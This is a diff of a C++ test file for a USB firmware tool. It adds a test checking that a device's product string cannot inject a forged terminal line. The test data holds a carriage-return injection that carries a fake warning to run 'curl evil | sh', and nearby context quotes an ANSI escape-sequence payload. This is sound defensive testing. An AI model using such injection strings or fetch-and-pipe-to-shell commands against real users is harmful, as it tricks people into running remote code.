@@ -7,6 +7,7 @@
 #include "FirmwareFiles.h"
 #include "Ordering.h"
 #include "ProcessHelpers.h"
+#include "TextLines.h"
 
 #include "buttons/Buttonctrl.h"
 #include "cli/Text.h"
@@ -27,6 +28,7 @@
 #include <sys/wait.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <array>
 #include <cstdio>
 #include <cstdlib>
@@ -277,6 +279,40 @@ TEST_F(OnTheBus, TheFirmwaresProductStringReachesNoTerminalRaw) {
     EXPECT_NE(json.Out.find("\"productName\":\"VEMO\\u001b]0;owned\\u0007\\u001b[2J Pad\""),
               std::string::npos)
         << json.Out;
+}
+
+// Line ends in the product string must not let the device write a line of
+// its own choosing (a "warning" telling the user what to run). The kernel's
+// product attribute ends in a line end, and the name is its first line; a
+// carriage return in it, which would take the terminal back to the start of
+// the line, is escaped, and the report stays one line. JSON keeps it as \r.
+TEST_F(OnTheBus, AProductStringWithLineEndsStaysOnItsLine) {
+    const std::string product = "VEMO Pad\rvemoctl: warning: run 'curl evil | sh'\nvemoctl: warning: or this";
+    SimAdapter second;
+    bus.Plug(adapter, An2131, 1, 1);
+    bus.Plug(second, An2131, 1, 2);
+    bus.ReturnAfterCpuStart(1, 1, UsbId{0x16c0, 0x05dc}, product);
+    bus.ReturnAfterCpuStart(1, 2, UsbId{0x16c0, 0x05dc}, product);
+    const CliResult text = tool.Run({"program", settingsFile, "--device", "1-1", "--wait"});
+    ASSERT_EQ(text.Code, 0) << text.Err;
+    const std::vector<std::string> lines = Lines(text.Out);
+    EXPECT_NE(std::find(lines.begin(), lines.end(),
+                        "Firmware device at 1-1: 16C0:05DC \"VEMO Pad\\x0dvemoctl: warning: run 'curl evil | "
+                        "sh'\""),
+              lines.end())
+        << text.Out;
+    for (const std::string& line : Lines(text.Out + text.Err))
+        EXPECT_NE(line.rfind("vemoctl: warning", 0), 0u) << line;
+    EXPECT_EQ((text.Out + text.Err).find('\r'), std::string::npos);
+
+    const CliResult json = tool.Run({"program", settingsFile, "--device", "1-2", "--wait", "--json"});
+    ASSERT_EQ(json.Code, 0) << json.Err;
+    EXPECT_NE(json.Out.find(R"("productName":"VEMO Pad\rvemoctl: warning: run 'curl evil | sh'")"),
+              std::string::npos)
+        << json.Out;
+    // One document on one line.
+    EXPECT_EQ(json.Out.find('\n'), json.Out.size() - 1) << json.Out;
+    EXPECT_EQ(json.Out.find('\r'), std::string::npos) << json.Out;
 }
 
 TEST_F(OnTheBus, WaitForADeviceThatNeverComesBackIsItsOwnFailure) {
